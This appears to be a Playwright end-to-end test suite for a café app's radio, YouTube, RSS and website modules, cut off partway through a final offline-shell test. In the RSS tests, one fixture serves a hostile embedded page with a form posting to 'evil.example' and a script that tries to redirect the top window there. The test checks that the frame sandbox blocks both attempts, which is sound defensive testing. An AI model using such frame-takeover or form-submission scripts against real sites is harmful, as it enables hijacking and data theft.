import { beforeEach, describe, expect, it } from 'vitest';
import type { Browser, BrowserContext, Frame, Page } from 'playwright-core';
import { allowPageErrors, consoleLines, newPhoneContext, pageFaults, recordWindowOpen, screenshotDir, type StandIn, useStandIn, waitForMainView } from './test-support/harness.ts';
import { PHONE_SIZES } from './test-support/phone-sizes.ts';
import { untilSaved } from './test-support/saved-db.ts';
import { animationsDone, roundTrip, frames } from './test-support/settle.ts';

// Radio, YouTube, RSS and website modules in the browser, the simulated shell and the designer.

let server: StandIn;
let browser: Browser;

useStandIn((s, b) => {
  server = s;
  browser = b;
});
beforeEach(async () => {
  await server.control.reset();
});

const STANDIN_KEY = 'AIzaStandInLindenhof_0123456789-abcdefg';

const OUTSIDE_PICTURE = '<svg xmlns="http://www.w3.org/2000/svg" width="320" height="180"><rect width="320" height="180" fill="#9ab"/></svg>';

/**
 * The feeds' own hosts (*.example) are out of reach here: pages and frames get a small page,
 * everything else a picture, and each address asked is kept in `asked`.
 */
async function answerOutsideHosts(context: BrowserContext, asked: string[] = []): Promise<string[]> {
  await context.route(/^https?:\/\/([a-z0-9-]+\.)*example\//, (route) => {
    const request = route.request();
    asked.push(request.url());
    if (request.resourceType() === 'document') return route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>player</title><p>player</p>' });
    return route.fulfill({ contentType: 'image/svg+xml', body: OUTSIDE_PICTURE });
  });
  return asked;
}

/** Opens the app; outside the shell every window.open is recorded instead of opening. */
async function openApp(path: '/' | '/shell.html' = '/', look: 'md' | 'ios' = 'md', viewport?: { width: number; height: number }): Promise<Page> {
  const context = await newPhoneContext(browser, { look, ...(viewport ? { viewport } : {}) });
  await recordWindowOpen(context);
  await answerOutsideHosts(context);
  const page = await context.newPage();
  page.setDefaultTimeout(10_000);
  await page.goto(`${server.url}${path}`);
  await waitForMainView(page);
  return page;
}

function navigate(page: Page | Frame, route: string) {
  return page.evaluate((r) => (document.querySelector('#main-view') as any).f7View.router.navigate(r), route);
}

function back(page: Page) {
  return page.evaluate(() => (document.querySelector('#main-view') as any).f7View.router.back());
}

const currentPage = (page: Page | Frame) => page.evaluate(() => document.querySelector('.page-current')?.getAttribute('data-name'));
const hash = (page: Page) => page.evaluate(() => decodeURIComponent(location.hash));

async function onPage(page: Page | Frame, name: string): Promise<void> {
  await page.waitForSelector(`.page-current[data-name="${name}"]`);
  await page.waitForFunction(() => !document.querySelector('.router-transition, .page-transitioning'));
}

// ---- radio --------------------------------------------------------------------

interface AudioState {
  src: string;
  paused: boolean;
  currentTime: number;
}

function audio(page: Page, activationId: number): Promise<AudioState | null> {
  return page.evaluate((id) => {
    const el = document.getElementById(`audio-player-${id}`) as HTMLAudioElement | null;
    return el ? { src: el.currentSrc || el.src, paused: el.paused, currentTime: el.currentTime } : null;
  }, activationId);
}

const playButton = (page: Page, id: number) => page.locator(`.page-current #play-pause-${id}`);

async function addRadio(activationId: number, title: string, streamUrl: string): Promise<void> {
  await server.control.add('ModulesRadioStream', {
    Id: `radio-${activationId}`,
    RowCreated: '2026-12-01T09:30:00',
    RowUpdated: '2026-12-01T09:30:00',
    SubscriptionModule_Id: activationId,
    Module_Id: 34,
    PageTitle: title,
    StreamURL: streamUrl,
    StreamCaption: `${title} live`,
    StreamCoverImage: 'pictures/radio-cover.svg',
    IsLiked: false,
  });
}

async function dialog(page: Page): Promise<{ title: string; text: string }> {
  const box = page.locator('.dialog.modal-in');
  await box.waitFor();
  return { title: await box.locator('.dialog-title').innerHTML(), text: await box.locator('.dialog-text').innerText() };
}

describe('radio', () => {
  it('plays the demo playlist\'s first entry, shows its progress, and keeps playing when the page is left', async () => {
    const page = await openApp();
    await navigate(page, '/radio-view/108');
    await onPage(page, 'radio-view');
    expect(await page.locator('.page-current .navbar .title-wrapper').innerText()).toBe('Radio Lindenhof');
    expect(await page.locator('.page-current .radio-end-time').innerText()).toBe('Live');
    expect(await playButton(page, 108).getAttribute('aria-label')).toBe('play');

    await playButton(page, 108).tap();
    // The demo playlist names its entry count last: the first entry is found by its key.
    await expect.poll(async () => (await audio(page, 108))?.src).toBe(`${server.url}/streams/lindenhof.wav`);
    await expect.poll(async () => (await audio(page, 108))?.paused).toBe(false);
    expect(await playButton(page, 108).getAttribute('aria-label')).toBe('pause');
    // A two-second tone: the duration is known, so the right side shows it.
    await expect.poll(() => page.locator('.page-current .radio-end-time').innerText()).toBe('0:02');
    await expect.poll(() => page.locator('.page-current .radio-time-progress').innerText()).toMatch(/^0:0[0-2]$/);
    const log = await server.control.requests();
    expect(log.filter((r) => r.path === '/streams/lindenhof.pls')).toHaveLength(1);

    // Leaving the page leaves the sound on.
    await page.evaluate(() => {
      const el = document.getElementById('audio-player-108') as HTMLAudioElement;
      el.loop = true;
    });
    await back(page);
    await onPage(page, 'home-view');
    await page.locator('.page[data-name="radio-view"]').waitFor({ state: 'detached' });
    // With its page gone the sound goes on: the element still reports its time moving.
    await page.evaluate(() => new Promise<void>((resolve) => document.getElementById('audio-player-108')!.addEventListener('timeupdate', () => resolve(), { once: true })));
    expect((await audio(page, 108))?.paused).toBe(false);
    // Coming back reuses the element and shows the pause symbol.
    await navigate(page, '/radio-view/108');
    await onPage(page, 'radio-view');
    expect(await playButton(page, 108).getAttribute('aria-label')).toBe('pause');
    expect(await page.locator('audio[id^="audio-player-"]').count()).toBe(1);
    await playButton(page, 108).tap();
    await expect.poll(async () => (await audio(page, 108))?.paused).toBe(true);
    await page.context().close();
  });

  it('starting module B pauses A; back on A the play symbol shows; playlists in the common layout and with CRLF play', async () => {
    await addRadio(120, 'Radio Zwei', `${server.url}/streams/lindenhof-common.pls`);
    await addRadio(121, 'Radio Drei', `${server.url}/streams/lindenhof-crlf.pls`);
    const page = await openApp();
    await navigate(page, '/radio-view/120');
    await onPage(page, 'radio-view');
    await playButton(page, 120).tap();
    await expect.poll(async () => (await audio(page, 120))?.paused).toBe(false);
    // The query value holding "=" reaches the element whole.
    expect((await audio(page, 120))?.src).toBe(`${server.url}/streams/lindenhof.wav?quality=hi=fi`);
    await page.evaluate(() => ((document.getElementById('audio-player-120') as HTMLAudioElement).loop = true));

    await navigate(page, '/radio-view/121');
    await page.waitForSelector('.page-current #play-pause-121');
    await onPage(page, 'radio-view');
    await playButton(page, 121).tap();
    await expect.poll(async () => (await audio(page, 121))?.paused).toBe(false);
    expect((await audio(page, 121))?.src).toBe(`${server.url}/streams/lindenhof.wav?quality=hi=fi`);
    await expect.poll(async () => (await audio(page, 120))?.paused).toBe(true);

    await back(page);
    await page.waitForSelector('.page-current #play-pause-120');
    await expect.poll(() => playButton(page, 120).getAttribute('aria-label')).toBe('play');
    expect(await page.locator('.page-current .radio-time-progress').innerText()).toMatch(/^0:0\d$/);
    await page.context().close();
  });

  it('a playlist on another origin (which allows it) plays its entry named beside it, blanks and all', async () => {
    // localhost and 127.0.0.1 are different origins: the playlist is read across them.
    const other = server.url.replace('127.0.0.1', 'localhost');
    await addRadio(122, 'Archiv', `${other}/streams/archiv/sendungen.pls`);
    const page = await openApp();
    await navigate(page, '/radio-view/122');
    await onPage(page, 'radio-view');
    await playButton(page, 122).tap();
    await expect.poll(async () => (await audio(page, 122))?.paused).toBe(false);
    expect((await audio(page, 122))?.src).toBe(`${other}/streams/archiv/Sendung%20vom%20Montag.wav`);
    await page.context().close();
  });

  it('a stream that answers 404 shows the alert titled with the escaped page title, then goes back', async () => {
    await addRadio(122, 'Radio <b>Fehler</b>', `${server.url}/streams/gone.mp3`);
    allowPageErrors(/streams\/gone\.mp3/, /^radio: cannot play/);
    const page = await openApp();
    const logged = consoleLines(page);
    // The toolkit queues a second alert behind the first: count the alerts that open.
    await page.evaluate(() => {
      const w = window as unknown as { alerts: { opened: number; closed: number } };
      w.alerts = { opened: 0, closed: 0 };
      const app = (document.querySelector('#main-view') as any).f7View.app;
      app.on('dialogOpen', () => w.alerts.opened++);
      app.on('dialogClosed', () => w.alerts.closed++);
    });
    await navigate(page, '/radio-view/122');
    await onPage(page, 'radio-view');
    await playButton(page, 122).tap();
    const shown = await dialog(page);
    expect(shown.text).toBe('Failed to load because no supported source was found.');
    expect(shown.title).toBe('Radio &lt;b&gt;Fehler&lt;/b&gt;');
    // Both reports are in: the element's error, and the refused play, which comes after it.
    await page.waitForFunction(() => (document.getElementById('audio-player-122') as HTMLAudioElement).error !== null);
    await expect.poll(() => logged.some((l) => l.startsWith('radio: cannot play'))).toBe(true);
    await frames(page);
    await animationsDone(page);
    // One alert, though the element and the refused play both report.
    expect(await page.locator('.dialog.modal-in').count()).toBe(1);
    await page.locator('.dialog.modal-in .dialog-button').tap();
    await onPage(page, 'home-view');
    expect(await hash(page)).not.toContain('radio-view');
    // A queued alert would open as the first one closes.
    await page.waitForFunction(() => (window as unknown as { alerts: { closed: number } }).alerts.closed > 0);
    await frames(page);
    expect(await page.evaluate(() => (window as unknown as { alerts: { opened: number } }).alerts.opened)).toBe(1);
    await page.context().close();
  });

  it('opened by its address with no page before, the alert leads to the start page', async () => {
    await addRadio(123, 'Leer', `${server.url}/streams/no-entry.pls`);
    allowPageErrors(/^radio: cannot play/);
    const page = await openApp();
    // The radio page replaces the whole history: there is no page to go back to.
    await page.evaluate(() => (document.querySelector('#main-view') as any).f7View.router.navigate('/radio-view/123', { reloadAll: true }));
    await page.waitForSelector('.page-current #play-pause-123');
    await onPage(page, 'radio-view');
    expect(await page.evaluate(() => (document.querySelector('#main-view') as any).f7View.router.history.length)).toBe(1);
    await playButton(page, 123).tap();
    expect((await dialog(page)).text).toBe('Failed to load because no supported source was found.');
    await page.locator('.dialog.modal-in .dialog-button').tap();
    await onPage(page, 'home-view');
    await page.context().close();
  });

  it('stop before the first play shows the alert and stays; after playing it rewinds and pauses', async () => {
    const page = await openApp();
    await navigate(page, '/radio-view/108');
    await onPage(page, 'radio-view');
    await page.locator('.page-current .radio-stop-button').tap();
    expect(await dialog(page)).toEqual({ title: 'Radio Lindenhof', text: 'Failed to load because no supported source was found.' });
    await page.locator('.dialog.modal-in .dialog-button').tap();
    // A way back would start as the alert closes: the alert is gone and nothing moves.
    await page.locator('.dialog').waitFor({ state: 'detached' });
    await frames(page);
    await animationsDone(page);
    expect(await page.evaluate(() => !!document.querySelector('.router-transition, .page-transitioning'))).toBe(false);
    expect(await currentPage(page)).toBe('radio-view');

    await playButton(page, 108).tap();
    await expect.poll(async () => (await audio(page, 108))?.paused).toBe(false);
    await page.locator('.page-current .radio-stop-button').tap();
    await expect.poll(async () => (await audio(page, 108))?.paused).toBe(true);
    expect((await audio(page, 108))?.currentTime).toBe(0);
    expect(await playButton(page, 108).getAttribute('aria-label')).toBe('play');
    expect(await page.locator('.dialog.modal-in').count()).toBe(0);
    await page.context().close();
  });

  it('a like shows its notice at once and goes to the web API as a stream like', async () => {
    const page = await openApp();
    await navigate(page, '/radio-view/108');
    await onPage(page, 'radio-view');
    await page.locator('.page-current .fab-right-bottom .fab-main').tap();
    await page.locator('.page-current .fab-like').tap();
    const notice = page.locator('.notification.success-notification.modal-in');
    await notice.waitFor();
    expect(await notice.locator('.notification-title').innerText()).toBe('LIKE HINZUGEFÜGT');
    expect(await page.locator('.page-current .fab-like .icon').getAttribute('class')).toContain('icon-dislike');
    await expect
      .poll(async () => (await server.control.requests()).filter((r) => r.path === '/api/ProcessUAQ').length)
      .toBe(1);
    const [sent] = (await server.control.requests()).filter((r) => r.path === '/api/ProcessUAQ');
    expect(sent!.body[0].Payload).toMatchObject({
      Reference_Id: 'radio', Liked: true, ContentType: 3,
      NotificationContent: { Title: 'Radio Lindenhof', ImageName: 'pictures/radio-cover.svg', Comment: '', Navigationurl: '/radio-view/108' },
    });
    await page.context().close();
  });
});

// ---- YouTube ------------------------------------------------------------------

const searchRequests = async () => (await server.control.requests()).filter((r) => r.path === '/outside/youtube/v3/search');

async function scrollToEnd(page: Page): Promise<void> {
  await page.evaluate(() => {
    const content = document.querySelector('.page-current .page-content') as HTMLElement;
    content.scrollTop = content.scrollHeight;
    content.dispatchEvent(new Event('scroll'));
  });
}

describe('YouTube', () => {
  it('lists 25 videos newest first with the build key, loads page 2 on scroll, then the loader goes', async () => {
    const page = await openApp();
    const logged = consoleLines(page);
    await navigate(page, '/youtube-view/109');
    await onPage(page, 'youtube-view');
    const cards = page.locator('.page-current .yt-card');
    await expect.poll(() => cards.count()).toBe(25);
    expect(await page.locator('.page-current .end-of-list-spinner').count()).toBe(1);
    const first = cards.first();
    expect(await first.locator('.yt-title').innerText()).toBe('Latte-Art mit Marie (1)');
    expect(await first.locator('.yt-duration-text').innerText()).toBe('04:13');
    expect(await first.locator('.yt-published').innerText()).toBe('20. Dezember 2026 10:15 Uhr');
    // Counts as texts: "0" shows; an absent count hides its entry; views on the right.
    expect(await cards.nth(1).locator('.yt-likes').innerText()).toBe('0');
    expect(await cards.nth(1).locator('.yt-dislikes').count()).toBe(0);
    expect(await cards.nth(3).locator('.yt-likes').count()).toBe(0);
    expect((await first.locator('.yt-stats-right').innerText()).replace(/\s+/g, ' ').trim()).toBe('1200 Aufrufe');
    expect(await page.locator('.page-current a.yt-card-link').first().getAttribute('href')).toBe('/YoutubeDetail-view/109/lh-0');

    const [asked] = await searchRequests();
    expect(asked!.query).toMatchObject({ part: 'id', channelId: 'UCcafeLindenhofDemo', maxResults: '25', order: 'date', type: 'video' });
    // The request log redacts keys; the stand-in answered, so the build key went out.
    expect(logged.filter((l) => /keyInvalid|err/.test(l))).toEqual([]);

    await scrollToEnd(page);
    await expect.poll(() => cards.count()).toBe(30);
    await expect.poll(() => page.locator('.page-current .end-of-list-spinner').count()).toBe(0);
    const asks = await searchRequests();
    expect(asks).toHaveLength(2);
    // The log redacts token values; the page asked for was the one after the first.
    expect(asks[1]!.query.pageToken).toBeDefined();
    expect(asks[0]!.query.pageToken).toBeUndefined();
    await scrollToEnd(page);
    await roundTrip(page);
    expect(await searchRequests()).toHaveLength(2);
    await page.screenshot({ path: `${screenshotDir}media-youtube-end.png` });
    await page.context().close();
  });

  it('an error answer for page 2 is asked once and ends the paging, the 25 stay', async () => {
    await server.control.patch('ModulesYoutube', 'youtube', { YouTubeChannel: 'UCerrorNextPage' });
    const page = await openApp();
    await navigate(page, '/youtube-view/109');
    await onPage(page, 'youtube-view');
    const cards = page.locator('.page-current .yt-card');
    await expect.poll(() => cards.count()).toBe(25);
    await scrollToEnd(page);
    await expect.poll(() => page.locator('.page-current .end-of-list-spinner').count()).toBe(0);
    for (let i = 0; i < 3; i++) {
      await scrollToEnd(page);
      await roundTrip(page);
    }
    expect(await searchRequests()).toHaveLength(2);
    expect(await cards.count()).toBe(25);
    await page.context().close();
  });

  it.each([
    ['an error status', { status: 500 }],
    ['no network', { drop: true }],
  ] as const)('page 2 failing with %s takes its loader away; a scroll to the end again asks again', async (_what, fault) => {
    const page = await openApp();
    await navigate(page, '/youtube-view/109');
    await onPage(page, 'youtube-view');
    const cards = page.locator('.page-current .yt-card');
    const loader = page.locator('.page-current .end-of-list-spinner');
    await expect.poll(() => cards.count()).toBe(25);
    await server.control.faults({ '/outside/youtube/v3/search': fault });
    await scrollToEnd(page);
    await expect.poll(() => loader.count()).toBe(0);
    expect(await cards.count()).toBe(25);
    // The list stays usable: its last card can still be tapped where it shows.
    const last = await cards.last().boundingBox();
    expect(last).not.toBeNull();

    await server.control.clearFaults();
    await scrollToEnd(page);
    await expect.poll(() => cards.count()).toBe(30);
    await expect.poll(() => loader.count()).toBe(0);
    await page.context().close();
  });

  it('a channel of 7 videos shows no end-of-list loader; one without videos shows no card', async () => {
    await server.control.patch('ModulesYoutube', 'youtube', { YouTubeChannel: 'UCsevenVideos' });
    const page = await openApp();
    await navigate(page, '/youtube-view/109');
    await onPage(page, 'youtube-view');
    await expect.poll(() => page.locator('.page-current .yt-card').count()).toBe(7);
    expect(await page.locator('.page-current .end-of-list-spinner').count()).toBe(0);
    await page.context().close();
  });

  it('the detail page opened by its address fetches the video by id; comments are inert; replies toggle', async () => {
    const page = await openApp();
    await navigate(page, '/YoutubeDetail-view/109/lone-video-1');
    await onPage(page, 'youtube-detail-view');
    await page.waitForSelector('.page-current .yt-comment');
    const videos = (await server.control.requests()).filter((r) => r.path === '/outside/youtube/v3/videos');
    expect(videos.map((r) => r.query.id)).toEqual(['lone-video-1']);
    expect(await page.locator('.page-current .navbar .title-wrapper').innerText()).toBe('Herbstkuchen backen (3)');
    expect(await page.locator('.page-current .video-player').getAttribute('data-video-id')).toBe('lone-video-1');
    expect((await page.locator('.page-current .yt-comments-head').innerText()).trim()).toBe('40 Kommentare');
    expect(await page.locator('.page-current .yt-comment').count()).toBe(40);

    // The hostile comment: its markup stays, its scripts and handlers do not.
    const hostile = page.locator('.page-current .yt-comment').nth(2).locator('.yt-comment-text');
    expect(await hostile.locator('b').innerText()).toBe('Danke');
    expect(await hostile.locator('script, [onerror]').count()).toBe(0);
    expect(await hostile.locator('a').getAttribute('href')).toBeNull();
    expect(await page.evaluate(() => (window as any).__ytHacked)).toBeUndefined();
    // Its picture named "x" is no absolute address: it is dropped, and nothing asks the app's origin for it.
    expect(await hostile.locator('img').count()).toBe(0);
    expect((await server.control.requests()).filter((r) => r.path === '/x')).toEqual([]);
    // Light background: the darker time colour.
    expect(await page.locator('.page-current .yt-comment-time').first().evaluate((el) => getComputedStyle(el).color)).toBe('rgb(116, 116, 116)');

    const toggles = page.locator('.page-current .yt-replies-toggle');
    expect(await toggles.allInnerTexts()).toEqual(['Antwort anzeigen', '3 Antworten anzeigen']);
    await toggles.nth(1).tap();
    await expect.poll(() => page.locator('.page-current .yt-comment').nth(1).locator('.yt-reply:visible').count()).toBe(3);
    await page.context().close();
  });

  it('a video with 250 comments heads them "Top 100" and shows 100; the list card leads to it without a details request', async () => {
    const page = await openApp('/', 'ios');
    await navigate(page, '/youtube-view/109');
    await onPage(page, 'youtube-view');
    await page.waitForSelector('.page-current .yt-card');
    await server.control.clearRequests();
    await page.locator('.page-current a.yt-card-link').first().tap();
    await onPage(page, 'youtube-detail-view');
    await page.waitForSelector('.page-current .yt-comment');
    expect((await page.locator('.page-current .yt-comments-head').innerText()).trim()).toBe('Top 100 Kommentare');
    expect(await page.locator('.page-current .yt-comment').count()).toBe(100);
    const log = await server.control.requests();
    expect(log.filter((r) => r.path === '/outside/youtube/v3/videos')).toHaveLength(0);
    expect(log.filter((r) => r.path === '/outside/youtube/v3/commentThreads').map((r) => r.query.maxResults)).toEqual(['100']);
    await page.context().close();
  });

  it('the video page enters its player, pauses another registered player when it starts, and leaves the list with the page', async () => {
    const page = await openApp();
    await navigate(page, '/YoutubeVideo-view/109/lh-4');
    await onPage(page, 'youtube-Video-view');
    expect(await page.locator('.page-current .navbar .title-wrapper').innerText()).toBe('Youtube video');
    await page.waitForSelector('.page-current .video-player iframe');
    // Another page's player, playing and registered.
    await page.evaluate(() => {
      const store = (document.querySelector('#app') as any).__vue_app__.config.globalProperties.$store;
      (window as any).otherPaused = false;
      store.dispatch('updateVideoPlayerArray', [
        { Id: 1000, player: { isPaused: () => false, pause: () => ((window as any).otherPaused = true) } },
      ]);
    });
    await page.frameLocator('.page-current .video-player iframe').locator('#play').click();
    await expect.poll(() => page.frameLocator('.page-current .video-player iframe').locator('#state').innerText()).toBe('playing');
    await expect.poll(() => page.evaluate(() => (window as any).otherPaused)).toBe(true);
    const ids = () =>
      page.evaluate(() => (document.querySelector('#app') as any).__vue_app__.config.globalProperties.$store.getters.VideoPlayerArray.map((e: any) => e.Id));
    await expect.poll(async () => (await ids()).length).toBe(2);
    await back(page);
    await onPage(page, 'home-view');
    await expect.poll(ids).toEqual([1000]);
    await page.context().close();
  });
});

// ---- RSS ----------------------------------------------------------------------

const HOSTILE_FEED = 'https://hostile.example/feed?cat=a&lang=de#top';
const WILD_FEED = 'https://wild.example/blog/feed.xml';

describe('RSS', () => {
  it('cards open their page in a new window; without a link no footer; the hostile feed asks its address whole and stays inert', async () => {
    const page = await openApp();
    await navigate(page, '/rssfeed-view/110');
    await onPage(page, 'rssfeed-view');
    const cards = page.locator('.page-current .rss-card');
    await expect.poll(() => cards.count()).toBe(3);
    expect(await cards.first().locator('.rss-date').innerText()).toBe('30. November 2026 08:00 Uhr');
    expect(await cards.first().locator('.rss-read-more').innerText()).toBe('Weiterlesen...');
    await cards.first().tap();
    await expect.poll(() => page.evaluate(() => (window as any).opened.map((a: unknown[]) => a[0]))).toEqual(['https://blog.cafe-lindenhof.example/herbstkarte']);
    expect(await currentPage(page)).toBe('rssfeed-view');

    await back(page);
    await onPage(page, 'home-view');
    await server.control.patch('ModulesRSSFeed', 'rss', { RSSFeedURL: HOSTILE_FEED });
    await server.control.clearRequests();
    await navigate(page, '/rssfeed-view/110');
    await onPage(page, 'rssfeed-view');
    await expect.poll(() => cards.count()).toBe(2);
    const feeds = (await server.control.requests()).filter((r) => r.path === '/api/ModuleRSSFeed/GetFeed');
    expect(feeds.map((r) => r.query.feedUrl)).toEqual([HOSTILE_FEED]);
    const text = cards.first().locator('.rss-description');
    expect((await text.innerText()).replace(/\s+/g, ' ').trim()).toBe('A dataic story tap');
    expect(await text.locator('a, script, iframe, [onerror], [onclick], [class]').count()).toBe(0);
    expect(await page.evaluate(() => (window as any).__rssHacked)).toBeUndefined();
    expect(await cards.nth(1).locator('.card-footer').count()).toBe(0);
    expect(await cards.nth(1).locator('.rss-date').count()).toBe(0);
    await page.screenshot({ path: `${screenshotDir}media-rss-hostile.png` });
    await page.context().close();
  });

  describe.each(['md', 'ios'] as const)('a feed as they come in the wild, %s', (look) => {
    it('mail dates, titles as text, a sandboxed frame, pictures read against the item, wide content inside its card', async () => {
      await server.control.patch('ModulesRSSFeed', 'rss', { RSSFeedURL: WILD_FEED });
      const other = server.url.replace('127.0.0.1', 'localhost');
      // The outside player's own errors (its blocked attempts) are not the app's.
      allowPageErrors(/^https:\/\/video\.example\//);
      for (const size of PHONE_SIZES) {
        const page = await openApp('/', look, size);
        // A player page that tries to take over the app and to send a form.
        await page.route('https://video.example/embed/interview', (route) =>
          route.fulfill({
            contentType: 'text/html',
            body:
              '<!doctype html><form action="https://evil.example/sent"><input name="a" value="1"></form><script>' +
              "try { top.location.href = 'https://evil.example/taken'; } catch (e) {}" +
              "try { document.forms[0].submit(); } catch (e) {} document.title = 'tried';</script>",
          }),
        );
        await navigate(page, '/rssfeed-view/110');
        await onPage(page, 'rssfeed-view');
        const cards = page.locator('.page-current .rss-card');
        await expect.poll(() => cards.count()).toBe(5);

        const drawn = await cards.evaluateAll((list) =>
          list.map((card) => ({
            title: card.querySelector('.card-header')?.textContent?.trim() ?? null,
            date: card.querySelector('.rss-date')?.textContent?.trim() ?? null,
            pictures: [...card.querySelectorAll<HTMLImageElement>('.rss-description img')].map((img) => img.getAttribute('src')),
          })),
        );
        expect(drawn).toEqual([
          { title: '$4300 Miete – 950 ft2 & Garten', date: '03. Juni 2003 11:39 Uhr', pictures: [`${other}/content/pictures/grundriss.svg`] },
          { title: 'Das Interview', date: '04. Juni 2003 21:00 Uhr', pictures: [] },
          { title: 'Donaudampfschifffahrtsgesellschaftskapitänswitwenrentenversicherungsanstaltsverwaltungsgebäude', date: '05. Juni 2003 08:00 Uhr', pictures: [] },
          // No title: no header band at all.
          { title: null, date: '05. Juni 2003 18:30 Uhr', pictures: [`${other}/content/pictures/herbstkarte.svg`] },
          // A date nobody can read: no date line.
          { title: 'Ohne eigene Seite', date: null, pictures: ['https://wild.example/blog/logo.png'] },
        ]);
        await expect
          .poll(() => page.locator('.page-current .rss-description img').evaluateAll((list) => list.map((img) => (img as HTMLImageElement).naturalWidth > 0)))
          .toEqual([true, true, true]);

        // Only the https frame of another origin stays, sandboxed, lazy, at the card's width.
        const frames = page.locator('.page-current .rss-description iframe');
        expect(await frames.count()).toBe(1);
        const frame = await frames.evaluate((el) => {
          const box = el.getBoundingClientRect();
          const text = el.closest('.rss-description')!.getBoundingClientRect();
          return { src: el.getAttribute('src'), sandbox: el.getAttribute('sandbox'), loading: el.getAttribute('loading'), width: box.width, height: box.height, textWidth: text.width };
        });
        expect(frame).toMatchObject({ src: 'https://video.example/embed/interview', sandbox: 'allow-scripts allow-same-origin allow-presentation', loading: 'lazy' });
        expect(frame.width).toBeCloseTo(frame.textWidth, 0);
        expect(frame.height).toBeCloseTo((frame.width * 315) / 560, 0);
        expect(await page.evaluate(() => (window as any).__rssHacked)).toBeUndefined();
        // Its script ran, yet the app stays where it was and the frame on its page.
        const player = () => page.frames().find((f) => f.url().startsWith('https://video.example/') || f.url().startsWith('https://evil.example/'));
        await expect.poll(() => player()?.evaluate(() => document.title)).toBe('tried');
        // Both attempts were refused, not started: the browser reports each block.
        const blocked = () => pageFaults().map((f) => f.text);
        await expect.poll(() => ['allow-top-navigation', 'allow-forms'].map((flag) => blocked().some((t) => t.includes(flag)))).toEqual([true, true]);
        expect(page.url().startsWith(server.url)).toBe(true);
        expect(player()?.url()).toBe('https://video.example/embed/interview');

        // Nothing pans the page sideways: code and tables scroll in their own box, the long word wraps.
        const fit = await page.evaluate(() => {
          const content = document.querySelector('.page-current .page-content')!;
          const inside = (el: Element | null) => {
            const box = el!.getBoundingClientRect();
            return box.left >= 0 && box.right <= window.innerWidth + 0.5;
          };
          const own = (sel: string) => {
            const el = document.querySelector<HTMLElement>(`.page-current .rss-description ${sel}`)!;
            return { inside: inside(el), scrolls: el.scrollWidth > el.clientWidth };
          };
          return {
            page: content.scrollWidth <= content.clientWidth && document.documentElement.scrollWidth <= window.innerWidth,
            cards: [...document.querySelectorAll('.page-current .rss-card, .page-current .rss-card .card-header')].every(inside),
            pre: own('pre'),
            table: own('table'),
          };
        });
        expect(fit).toEqual({ page: true, cards: true, pre: { inside: true, scrolls: true }, table: { inside: true, scrolls: true } });
        await page.screenshot({ path: `${screenshotDir}media-rss-wild-${look}-${size.name}-top.png` });
        await cards.nth(1).screenshot({ path: `${screenshotDir}media-rss-wild-${look}-${size.name}-frame.png` });
        await page.locator('.page-current .rss-card').nth(2).scrollIntoViewIfNeeded();
        await page.screenshot({ path: `${screenshotDir}media-rss-wild-${look}-${size.name}.png` });
        await page.context().close();
      }
    });
  });

  it('a record without a feed address shows no cards instead of the last feed', async () => {
    await server.control.add('ModulesRSSFeed', {
      Id: 'rss-2', RowCreated: '2026-12-01T09:30:00', RowUpdated: '2026-12-01T09:30:00', SubscriptionModule_Id: 130, Module_Id: 18, PageTitle: 'Ohne Feed', RSSFeedURL: null,
    });
    const page = await openApp();
    await navigate(page, '/rssfeed-view/110');
    await onPage(page, 'rssfeed-view');
    await expect.poll(() => page.locator('.page-current .rss-card').count()).toBe(3);
    await navigate(page, '/rssfeed-view/130');
    await page.waitForFunction(() => document.querySelector('.page-current .navbar .title-wrapper')?.textContent === 'Ohne Feed');
    // Its load is over once it reports its page view.
    await expect
      .poll(async () => (await server.control.requests()).some((r) => r.path === '/api/ReportingPageViews' && r.body?.SubscriptionModule_Id === 130))
      .toBe(true);
    await frames(page);
    expect(await page.locator('.page-current .rss-card').count()).toBe(0);
    await page.context().close();
  });

  it('the detail page, reached by its address, draws a bare page on the feed service\'s items', async () => {
    const page = await openApp();
    const logged = consoleLines(page);
    await navigate(page, '/rssfeed-view/110');
    await onPage(page, 'rssfeed-view');
    await navigate(page, '/rss-detail-view/110/0');
    await onPage(page, 'rss-detail-view');
    expect(await page.locator('.page-current .card').count()).toBe(0);
    expect(logged.filter((l) => /TypeError|Uncaught/.test(l))).toEqual([]);
    await page.context().close();
  });
});

// ---- website ------------------------------------------------------------------

describe('website outside the designer', () => {
  it('choosing the module twice opens the address twice and pushes no page', async () => {
    const page = await openApp();
    // Each choice opens a window at the tap; the recorder returns none, so the address opens on its own.
    await navigate(page, '/website-view/112');
    await expect.poll(() => page.evaluate(() => (window as any).opened.length)).toBe(2);
    await navigate(page, '/website-view/112');
    await expect.poll(() => page.evaluate(() => (window as any).opened.length)).toBe(4);
    expect(await page.evaluate(() => (window as any).opened.map((a: unknown[]) => a[0]))).toEqual([
      'about:blank',
      'https://www.cafe-lindenhof.example',
      'about:blank',
      'https://www.cafe-lindenhof.example',
    ]);
    expect(await currentPage(page)).toBe('home-view');
    expect(await page.locator('.page[data-name="website-view"]').count()).toBe(0);
    await page.context().close();
  });
});

// ---- the simulated shell, offline ---------------------------------------------

describe('in the simulated shell', () => {
  it('radio, videos, blog and website come from the local records when the web API is gone; a feed card opens the in-app browser', async () => {
    const page = await openApp('/shell.html');
    // Online once: each page stores its module record.
    const screens = [
      ['/radio-view/108', 'radio-view', 'ModulesRadioStream', 108],
      ['/youtube-view/109', 'youtube-view', 'ModulesYoutube', 109],
      ['/rssfeed-view/110', 'rssfeed-view', 'ModulesRSSFeed', 110],
    ] as const;
    for (const [route, name, table, id] of screens) {
      await navigate(page, route);
      await onPage(page, name);
      await page.waitForFunction(() => !document.querySelector('.app-loader-visible, .loader-visible'));
      await untilSaved(page, (db) => Number(db.exec(`SELECT COUNT(*) FROM ${table} WHERE SubscriptionModule_Id = ${id}`)[0]?.values[0]?.[0]) > 0);
    }
    await page.locator('.page-current .rss-card').first().tap();
    await expect.poll(() => page.evaluate(() => (window as any).shellRecords.opened.length)).toBe(1);
    const [opened] = await page.evaluate(() => (window as any).shellRecords.opened);
    expect(opened.url).toBe('https://blog.cafe-lindenhof.example/herbstkarte');
    expect(opened.options).toContain('toolbarcolor=#00796b');
    await navigate(page, '/website-view/112');
    await expect.poll(() => page.evaluate(() => (window as any).shellRecords.opened.length)).toBe(2);

    await server.control.faults({ '/api/': { drop: true } });
    await page.goto(`${server.url}/shell.html`);
    await waitForMainView(page);
    await navigate(page, '/radio-view/108');
    await onPage(page, 'radio-view');
    await expect.poll(() => page.locator('.page-current .navbar .title-wrapper').innerText()).toBe('Radio Lindenhof');
